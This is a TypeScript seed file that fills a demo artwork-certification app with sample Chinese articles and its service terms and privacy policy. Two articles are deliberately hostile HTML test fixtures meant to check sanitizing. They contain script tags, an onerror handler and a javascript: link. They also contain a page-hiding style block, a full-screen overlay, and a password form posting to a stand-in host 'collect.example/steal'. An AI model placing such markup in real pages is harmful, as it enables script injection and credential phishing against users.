// The article page's own articles and the site texts (agreements).
import type { SeedModule } from '../index'
import type { Article } from '../rows'

export const article = (a: Partial<Article> & Pick<Article, 'id' | 'title' | 'content'>): Article => ({
  cid: '1',
  image: '/app/static/img/logo.png',
  link: '',
  createTime: '2024-03-01 10:00:00',
  updateTime: '2024-03-01 10:00:00',
  ...a,
})

export const content: SeedModule = {
  name: 'content',
  seed(store) {
    store.articles.insertAll([
      article({
        id: '1',
        title: '艺术品鉴证备案溯源平台正式上线',
        content:
          '<h3>平台上线</h3><p>即日起，合作机构可在手机端完成艺术品的<strong>备案</strong>、<strong>鉴证</strong>与证书激活。</p>' +
          '<p><img src="/app/static/img/logo.png" alt="标志"></p><p>如有疑问，请联系客服。</p>',
      }),
      article({
        id: '2',
        cid: '2',
        title: '机构备案操作指南',
        content: '<ol><li>进入“艺术品”页，点击“新建备案”。</li><li>填写作品信息并上传全图。</li><li>标记特征点并上传微观图。</li><li>提交审核。</li></ol>',
      }),
      // script and event attributes that must never run in the app
      article({
        id: '9',
        title: '关于防范仿冒链接的提示',
        content:
          '<p id="notice">请认准官方渠道发布的信息。</p>' +
          '<script>window.__articleScript = 1</script>' +
          '<img src="missing.png" onerror="window.__articleOnerror = 1">' +
          '<a href="javascript:window.__articleLink = 1">查看详情</a>',
      }),
      // hostile markup: a form posting elsewhere, a page-wide <style>, a block over the header;
      // the legitimate parts (heading, table, colour, picture) must survive
      article({
        id: '10',
        cid: '9',
        title: '收藏品保管须知',
        content:
          '<style>body, .host-page { display: none !important; background: red !important; }</style>' +
          '<h3 id="care">保管须知</h3>' +
          '<p style="color: rgb(204, 0, 0); font-weight: bold; text-align: center; position: fixed; top: 0; left: 0; margin-top: -200px">请避免阳光直射。</p>' +
          '<div class="van-overlay" style="position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background: #000">遮罩</div>' +
          '<form action="https://collect.example/steal" method="post"><input name="password" type="password" placeholder="请输入密码"><button type="submit">验证身份</button></form>' +
          '<table><tr><th>环境</th><th>建议</th></tr><tr><td>湿度</td><td>45%–55%</td></tr></table>' +
          '<iframe src="https://collect.example/"></iframe><svg><a href="https://collect.example/"><text>图</text></a></svg>' +
          '<p><img src="/app/static/img/logo.png" alt="标志" width="80"></p>',
      }),
    ])
    store.siteTexts.insertAll([
      {
        id: 'regisTerms',
        content:
          '<h3>服务协议</h3><p>欢迎使用本平台。您在注册、登录及使用各项服务前，应当仔细阅读并充分理解本协议。</p>' +
          '<p>一、您应保证注册信息真实、准确、完整。</p><p>二、您应妥善保管账号与密码，因保管不善造成的损失由您自行承担。</p>' +
          '<p>三、平台依法保护您的合法权益。</p>',
      },
      {
        id: 'privacyPolicy',
        content:
          '<h3>隐私政策</h3><p>我们重视您的个人信息保护。本政策说明我们如何收集、使用和保护您的信息。</p>' +
          '<p>一、我们仅在提供服务所必需的范围内收集信息。</p><p>二、未经您的同意，我们不会向第三方提供您的个人信息。</p>',
      },
    ])
  },
}
